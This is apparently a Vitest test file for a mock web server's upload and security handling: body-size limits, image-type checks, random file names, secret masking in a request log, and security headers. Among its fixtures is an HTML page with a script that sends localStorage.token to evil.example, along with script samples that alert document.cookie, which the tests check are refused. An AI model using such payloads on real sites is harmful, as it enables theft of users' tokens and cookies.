// @vitest-environment node
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import http from "node:http";
import { tmpdir } from "node:os";
import path from "node:path";
import { brotliCompressSync, brotliDecompressSync, gunzipSync, gzipSync } from "node:zlib";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { decodeJson } from "../src/utils/http/json";
import { type CreateOptions, createStandIn, listen, type StandIn } from "./app";

const MB = 1024 * 1024;
const PNG = Buffer.from([
  0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 0x49, 0x48, 0x44, 0x52,
]);
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0, 0xff, 0xd9]);
const WEBP = Buffer.concat([Buffer.from("RIFF"), Buffer.from([24, 0, 0, 0]), Buffer.from("WEBPVP8 ")]);
const PAGE = '<html><script>fetch("https://evil.example/?t="+localStorage.token)</script></html>';

interface Running {
  standIn: StandIn;
  base: string;
}

async function start(options: CreateOptions = {}): Promise<Running> {
  const standIn = createStandIn({ seed: "hostile", ...options });
  return { standIn, base: await listen(standIn, 0) };
}

interface Answer {
  status: number;
  code?: number;
  msg?: string;
}

async function answerOf(response: Response): Promise<Answer> {
  const json = decodeJson(await response.text()) as Record<string, unknown>;
  const code = json.code as { value?: number } | undefined;
  return { status: response.status, code: code?.value, msg: json.msg as string | undefined };
}

type Part = { name: string; value: string } | { name: string; file: Buffer; filename: string; type: string };

async function post(running: Running, apiPath: string, parts: Part[], token?: string): Promise<Answer> {
  const form = new FormData();
  for (const p of parts) {
    if ("value" in p) form.append(p.name, p.value);
    else form.append(p.name, new Blob([new Uint8Array(p.file)], { type: p.type }), p.filename);
  }
  const response = await fetch(`${running.base}/V1${apiPath}`, {
    method: "POST",
    body: form,
    headers: token ? { token } : {},
  });
  return answerOf(response);
}

const file = (bytes: Buffer, filename = "a.png", type = "image/png"): Part => ({
  name: "files",
  file: bytes,
  filename,
  type,
});

interface Streamed {
  answer?: Answer;
  /** Bytes the client got onto the wire before the server answered and ended the connection. */
  sent: number;
}

/**
 * Streams a multipart body of `files` files of `fileBytes` each, without waiting for the server:
 * the client keeps writing until the server answers and ends the connection (or all is sent).
 */
function streamUpload(
  running: Running,
  apiPath: string,
  options: { files: number; fileBytes: number; token?: string; declareLength?: boolean },
): Promise<Streamed> {
  const boundary = "kalvero-boundary";
  const head = (i: number) =>
    Buffer.from(
      `--${boundary}\r\nContent-Disposition: form-data; name="files"; filename="p${i}.png"\r\n` +
        "Content-Type: image/png\r\n\r\n",
    );
  const tail = Buffer.from(`\r\n--${boundary}--\r\n`);
  const chunk = Buffer.alloc(MB, 0x61);
  const total = options.files * (head(0).length + options.fileBytes + 2) + tail.length;
  const url = new URL(running.base);
  return new Promise((resolve) => {
    const headers: Record<string, string | number> = {
      "content-type": `multipart/form-data; boundary=${boundary}`,
    };
    if (options.token) headers.token = options.token;
    if (options.declareLength) headers["content-length"] = total;
    const request = http.request({
      host: url.hostname,
      port: url.port,
      path: `/V1${apiPath}`,
      method: "POST",
      headers,
    });
    let sent = 0;
    let answer: Answer | undefined;
    let closed = false;
    request.on("response", (response) => {
      let text = "";
      response.setEncoding("utf8");
      response.on("data", (c: string) => {
        text += c;
      });
      response.on("end", () => {
        const json = decodeJson(text) as Record<string, unknown>;
        answer = {
          status: response.statusCode ?? 0,
          code: (json.code as { value?: number }).value,
          msg: json.msg as string,
        };
      });
    });
    request.on("error", () => undefined);
    request.on("close", () => {
      closed = true;
      resolve({ answer, sent });
    });
    const write = (bytes: Buffer) =>
      new Promise<void>((done) => {
        if (closed || request.destroyed) return done();
        sent += bytes.length;
        if (request.write(bytes)) return done();
        request.once("drain", done);
        request.once("close", done);
      });
    void (async () => {
      for (let i = 0; i < options.files && !closed; i++) {
        await write(head(i));
        for (let left = options.fileBytes; left > 0 && !closed; left -= chunk.length) {
          await write(left >= chunk.length ? chunk : chunk.subarray(0, left));
        }
        await write(Buffer.from("\r\n"));
      }
      if (!closed && !request.destroyed) request.end(tail);
    })();
  });
}

describe("a request without a session", () => {
  let running: Running;
  beforeAll(async () => {
    // with the request log on, to see what it kept of the refused request
    running = await start({ testApi: true });
  });
  afterAll(() => running.standIn.app.close());

  it("is refused before its body is read: 200 MB of files cost the server next to nothing", async () => {
    const before = process.memoryUsage();
    const streamed = await streamUpload(running, "/File/Upload", { files: 20, fileBytes: 10 * MB - 1024 });
    const after = process.memoryUsage();
    expect(streamed.answer).toMatchObject({ code: 10001, msg: "登录已过期，请重新登录" });
    // what the socket buffers held before the connection ended, not the 200 MB
    expect(streamed.sent).toBeLessThan(24 * MB);
    const grown = after.heapUsed + after.arrayBuffers - (before.heapUsed + before.arrayBuffers);
    expect(grown).toBeLessThan(48 * MB);
    expect(running.standIn.state.requests.at(-1)).toMatchObject({ path: "/File/Upload", fields: {} });
  });

  it("keeps a small body's connection usable", async () => {
    const first = await post(running, "/User/Get", [{ name: "tenantId", value: "c-hzdl" }]);
    const second = await post(running, "/Tenant/Gets", [{ name: "tenantId", value: "" }]);
    expect([first.code, second.code]).toEqual([10001, 10001]);
  });
});

describe("a signed-in request past the limits", () => {
  let running: Running;
  let token: string;
  beforeAll(async () => {
    running = await start({
      limits: {
        uploadRequestBytes: 3 * MB,
        formRequestBytes: 64 * 1024,
        fileBytes: 2 * MB,
        fieldBytes: 1024,
      },
      uploadBytesPerRun: 40,
    });
    token = running.standIn.state.openSession("demo");
  });
  afterAll(() => running.standIn.app.close());

  it.each([
    ["without a declared length", false],
    ["with its length declared", true],
  ])("a body over the request cap %s is refused while it is still arriving", async (_how, declareLength) => {
    const streamed = await streamUpload(running, "/File/Upload", {
      files: 20,
      fileBytes: 1 * MB,
      token,
      declareLength,
    });
    expect(streamed.answer).toEqual({ status: 413, code: 40000, msg: "请求过大，不能超过3MB" });
    expect(streamed.sent).toBeLessThan(16 * MB);
  });

  it("a file over the file cap is refused, not cut, with the answer every refusal has", async () => {
    const answer = await post(
      running,
      "/File/Upload",
      [{ name: "filekey", value: "image" }, file(Buffer.concat([PNG, Buffer.alloc(2 * MB)]))],
      token,
    );
    expect(answer).toEqual({ status: 200, code: 40000, msg: "文件过大，单个文件不能超过2MB" });
  });

  it.each([
    [
      "a field one byte over the field cap",
      "x".repeat(1025),
      { status: 413, code: 40000, msg: "参数过长: userName" },
    ],
    ["a field at the cap", "x".repeat(1024), { status: 200, code: 0 }],
  ])("%s", async (_what, value, expected) => {
    const answer = await post(running, "/User/Get", [{ name: "userName", value }], token);
    expect(answer).toMatchObject(expected);
  });

  it("a file sent to a path that takes none is refused", async () => {
    const answer = await post(running, "/User/Get", [file(PNG)], token);
    expect(answer).toEqual({ status: 400, code: 40000, msg: "该接口不接受文件" });
    // and the connection still serves the next request
    expect((await post(running, "/User/Get", [], token)).code).toBe(0);
  });

  it("uploads stop once the run keeps its cap of bytes", async () => {
    const upload = () =>
      post(running, "/File/Upload", [{ name: "filekey", value: "image" }, file(PNG)], token);
    expect((await upload()).code).toBe(0);
    expect((await upload()).code).toBe(0);
    expect(await upload()).toMatchObject({ code: 40003, msg: "上传空间已满，请稍后再试" });
  });
});

describe("uploads", () => {
  let running: Running;
  let token: string;
  beforeAll(async () => {
    running = await start();
    token = running.standIn.state.openSession("demo");
  });
  afterAll(() => running.standIn.app.close());

  async function upload(parts: Part[]) {
    const form = new FormData();
    form.append("filekey", "image");
    for (const p of parts)
      if ("file" in p) form.append(p.name, new Blob([new Uint8Array(p.file)], { type: p.type }), p.filename);
    const response = await fetch(`${running.base}/V1/File/Upload`, {
      method: "POST",
      body: form,
      headers: { token },
    });
    const json = decodeJson(await response.text()) as Record<string, unknown>;
    const data = json.data as { FileUrls?: { Url: string }[] } | null;
    return {
      code: (json.code as { value: number }).value,
      msg: json.msg,
      urls: (data?.FileUrls ?? []).map((u) => u.Url),
    };
  }

  it.each([
    ["an HTML page named as a PNG", file(Buffer.from(PAGE), "a.png", "image/png")],
    ["an HTML page as such", file(Buffer.from(PAGE), "a.html", "text/html")],
    [
      "an SVG picture with a script",
      file(
        Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
        "a.svg",
        "image/svg+xml",
      ),
    ],
    ["a script", file(Buffer.from("alert(document.cookie)"), "a.js", "text/javascript")],
    ["a GIF", file(Buffer.from("GIF89a\x01\x00\x01\x00"), "a.gif", "image/gif")],
    ["an empty file", file(Buffer.alloc(0))],
  ])("refuses %s", async (_what, part) => {
    expect(await upload([file(PNG), part])).toMatchObject({
      code: 40000,
      msg: "仅支持上传JPG、PNG、WebP格式的图片",
      urls: [],
    });
  });

  it("keeps pictures with the type their bytes show and serves them so that they cannot run", async () => {
    const sent = [
      file(PNG, "a.png", "text/html"),
      file(JPEG, "b.jpg", "application/javascript"),
      file(WEBP, "c.webp", "image/svg+xml"),
    ];
    const answer = await upload(sent);
    expect(answer.code).toBe(0);
    // opened by anyone else (another account, or nobody signed in)
    const served = await Promise.all(answer.urls.map((u) => fetch(`${running.base}${u}`)));
    expect(
      served.map((r) => [
        r.headers.get("content-type"),
        r.headers.get("x-content-type-options"),
        r.headers.get("content-security-policy"),
      ]),
    ).toEqual(
      ["image/png", "image/jpeg", "image/webp"].map((type) => [
        type,
        "nosniff",
        "sandbox; default-src 'none'",
      ]),
    );
    expect(Buffer.from(await served[0].arrayBuffer())).toEqual(PNG);
  });

  it("names each file with 128 random bits, not the sender's name, and serves it under that name only", async () => {
    const answer = await upload([file(PNG, "a.png"), file(JPEG, "b.jpg", "image/jpeg")]);
    const names = answer.urls.map((u) => u.split("/").at(-1) ?? "");
    expect(names).toEqual([
      expect.stringMatching(/^[0-9a-f]{32}\.png$/),
      expect.stringMatching(/^[0-9a-f]{32}\.jpg$/),
    ]);
    expect(names[0].slice(0, 32)).not.toBe(names[1].slice(0, 32));
    const key = answer.urls[0].split("/")[2];
    expect(key).toMatch(/^[0-9a-f]{32}$/);
    const statusOf = async (address: string) => (await fetch(`${running.base}${address}`)).status;
    expect(
      await Promise.all(
        [
          answer.urls[1],
          `/files/${key}/0/a.png`,
          `/files/${key}/1/${names[0]}`,
          `/files/${key}/7/none.jpg`,
        ].map(statusOf),
      ),
    ).toEqual([200, 404, 404, 404]);
  });
});

describe("the request log", () => {
  const LIMITS = { entries: 20, bytes: 64 * 1024 };
  const signIn = (i: number): Part[] => [
    { name: "username", value: `user${i}` },
    { name: "password", value: `Secret#${i}` },
    { name: "ticket", value: `t-${i}` },
    { name: "randstr", value: `r-${i}` },
    { name: "fromUrl", value: "android" },
  ];

  it("is not kept at all by a plain stand-in", async () => {
    const running = await start({ requestLog: LIMITS });
    try {
      await post(running, "/UserLogin/Login", signIn(1));
      expect(running.standIn.state.requestLog).toBeUndefined();
      expect(running.standIn.state.requests).toEqual([]);
    } finally {
      await running.standIn.app.close();
    }
  });

  it("keeps the last requests within its count and bytes, with secrets masked", async () => {
    const running = await start({ testApi: true, requestLog: LIMITS });
    try {
      for (let i = 0; i < 60; i++) await post(running, "/UserLogin/Login", signIn(i));
      await post(running, "/UserLogin/LoginForCode", [
        { name: "mobilePhone", value: "13800001234" },
        { name: "code", value: "246810" },
      ]);
      // each over a tenth of the ring: only the newest few fit
      const big = "x".repeat(8 * 1024);
      const token = running.standIn.state.openSession("demo");
      for (let i = 0; i < 12; i++) await post(running, "/Tenant/Gets", [{ name: "note", value: big }], token);
      const log = running.standIn.state.requestLog;
      const requests = running.standIn.state.requests;
      expect(requests.length).toBeLessThanOrEqual(LIMITS.entries);
      expect(log?.keptBytes).toBeLessThanOrEqual(LIMITS.bytes);
      expect(requests.at(-1)?.fields.note?.[0] === big).toBe(true);
      expect(requests.filter((r) => r.path === "/Tenant/Gets").length).toBeLessThan(12);

      for (let i = 0; i < 30; i++) await post(running, "/UserLogin/Login", signIn(i));
      await post(running, "/UserLogin/LoginForCode", [
        { name: "mobilePhone", value: "13800001234" },
        { name: "code", value: "246810" },
      ]);
      expect(running.standIn.state.requests.length).toBe(LIMITS.entries);
      expect(running.standIn.state.requests.at(-2)?.fields).toEqual({
        username: ["user29"],
        password: ["******"],
        ticket: ["******"],
        randstr: ["******"],
        fromUrl: ["android"],
      });
      // the phone is the form's own content, the code is not
      expect(running.standIn.state.requests.at(-1)?.fields).toEqual({
        mobilePhone: ["13800001234"],
        code: ["******"],
      });
      const text = JSON.stringify(running.standIn.state.requests);
      expect(text).not.toMatch(/Secret#|t-\d|246810/);
    } finally {
      await running.standIn.app.close();
    }
  });

  it("keeps a request larger than the whole ring without its fields", async () => {
    const running = await start({ testApi: true, requestLog: { entries: 20, bytes: 16 * 1024 } });
    try {
      const token = running.standIn.state.openSession("demo");
      await post(running, "/User/Get", [{ name: "note", value: "x".repeat(64 * 1024) }], token);
      expect(running.standIn.state.requests).toMatchObject([
        { path: "/User/Get", fields: {}, hasToken: true },
      ]);
    } finally {
      await running.standIn.app.close();
    }
  });
});

describe("host headers", () => {
  let running: Running;
  let dist: string;
  const POLICY = "default-src 'self'; script-src 'self'; object-src 'none'";
  const SCRIPT = `export const text = "${"电".repeat(2000)}";`;
  beforeAll(async () => {
    dist = mkdtempSync(path.join(tmpdir(), "kalvero-dist-"));
    mkdirSync(path.join(dist, "assets", "images"), { recursive: true });
    mkdirSync(path.join(dist, ".vite"));
    const page = (title: string) =>
      `<!doctype html><html><head><meta http-equiv="Content-Security-Policy" content="${POLICY.replaceAll("'", "&#39;")}" /><title>${title}</title></head></html>`;
    writeFileSync(path.join(dist, "index.html"), page("app"));
    writeFileSync(path.join(dist, "e2e_pages.html"), page("pages"));
    writeFileSync(path.join(dist, "assets", "app-Ab12Cd34.js"), SCRIPT);
    writeFileSync(path.join(dist, "assets", "app-Ab12Cd34.js.br"), brotliCompressSync(SCRIPT));
    writeFileSync(path.join(dist, "assets", "app-Ab12Cd34.js.gz"), gzipSync(SCRIPT));
    writeFileSync(path.join(dist, "assets", "images", "ic_company.png"), PNG);
    writeFileSync(
      path.join(dist, ".vite", "manifest.json"),
      JSON.stringify({ "index.html": { file: "assets/app-Ab12Cd34.js", isEntry: true } }),
    );
    running = await start({ distDir: dist });
  });
  afterAll(async () => {
    await running.standIn.app.close();
    rmSync(dist, { recursive: true, force: true });
  });

  const headersOf = async (address: string, init?: RequestInit) => {
    const r = await fetch(`${running.base}${address}`, init);
    await r.arrayBuffer();
    return r.headers;
  };

  it.each(["/", "/index.html", "/e2e_pages.html", "/any/inner/route"])(
    "the page at %s carries its policy as a header that forbids framing, and is revalidated",
    async (address) => {
      const h = await headersOf(address);
      expect(h.get("content-security-policy")).toBe(`${POLICY}; frame-ancestors 'none'`);
      expect(h.get("cache-control")).toBe("no-cache");
    },
  );

  it("a plain stand-in sends no transport rule: it may be reached over plain http", async () => {
    expect((await headersOf("/")).get("strict-transport-security")).toBeNull();
  });

  it("behind https, every answer keeps the browser on https for at least a year", async () => {
    const behind = await start({ distDir: dist, behindHttps: true });
    try {
      const answers = await Promise.all([
        fetch(`${behind.base}/`),
        fetch(`${behind.base}/assets/app-Ab12Cd34.js`),
        fetch(`${behind.base}/V1/User/Get`, { method: "POST", body: new FormData() }),
      ]);
      for (const answer of answers) {
        await answer.arrayBuffer();
        const maxAge = /^max-age=(\d+)/.exec(answer.headers.get("strict-transport-security") ?? "")?.[1];
        expect(Number(maxAge)).toBeGreaterThanOrEqual(365 * 24 * 3600);
        expect(answer.headers.get("x-content-type-options")).toBe("nosniff");
      }
    } finally {
      await behind.standIn.app.close();
    }
  });

  it.each<[string, string, RequestInit | undefined]>([
    ["/assets/app-Ab12Cd34.js", "public, max-age=31536000, immutable", undefined],
    ["/assets/images/ic_company.png", "no-cache", undefined],
    ["/V1/User/Get", "no-store", { method: "POST", body: new FormData() }],
  ])("%s is cached as %s, with the common headers", async (address, cache, init) => {
    const h = await headersOf(address, init);
    expect(h.get("cache-control")).toBe(cache);
    expect({
      nosniff: h.get("x-content-type-options"),
      referrer: h.get("referrer-policy"),
      permissions: h.get("permissions-policy"),
    }).toEqual({
      nosniff: "nosniff",
      referrer: "strict-origin-when-cross-origin",
      permissions: "camera=(self)",
    });
  });

  /** The raw answer for `encoding`, as a browser that accepts it gets it. */
  const rawGet = (address: string, encoding: string) =>
    new Promise<{ headers: http.IncomingHttpHeaders; body: Buffer }>((resolve, reject) => {
      http
        .get(`${running.base}${address}`, { headers: { "accept-encoding": encoding } }, (res) => {
          const parts: Buffer[] = [];
          res.on("data", (c: Buffer) => parts.push(c));
          res.on("end", () => resolve({ headers: res.headers, body: Buffer.concat(parts) }));
        })
        .on("error", reject);
    });

  it.each<[string, string | undefined, (b: Buffer) => Buffer]>([
    ["br, gzip", "br", brotliDecompressSync],
    ["gzip, deflate", "gzip", gunzipSync],
    ["identity", undefined, (b) => b],
  ])(
    "a built script asked with Accept-Encoding %s comes encoded as %s, with the file's own type and caching",
    async (accepted, encoding, decode) => {
      const { headers, body } = await rawGet("/assets/app-Ab12Cd34.js", accepted);
      expect({
        encoding: headers["content-encoding"],
        type: headers["content-type"]?.split(";")[0],
        cache: headers["cache-control"],
        vary: headers.vary,
      }).toEqual({
        encoding,
        type: "application/javascript",
        cache: "public, max-age=31536000, immutable",
        vary: "Accept-Encoding",
      });
      expect(decode(body).toString()).toBe(SCRIPT);
    },
  );
});
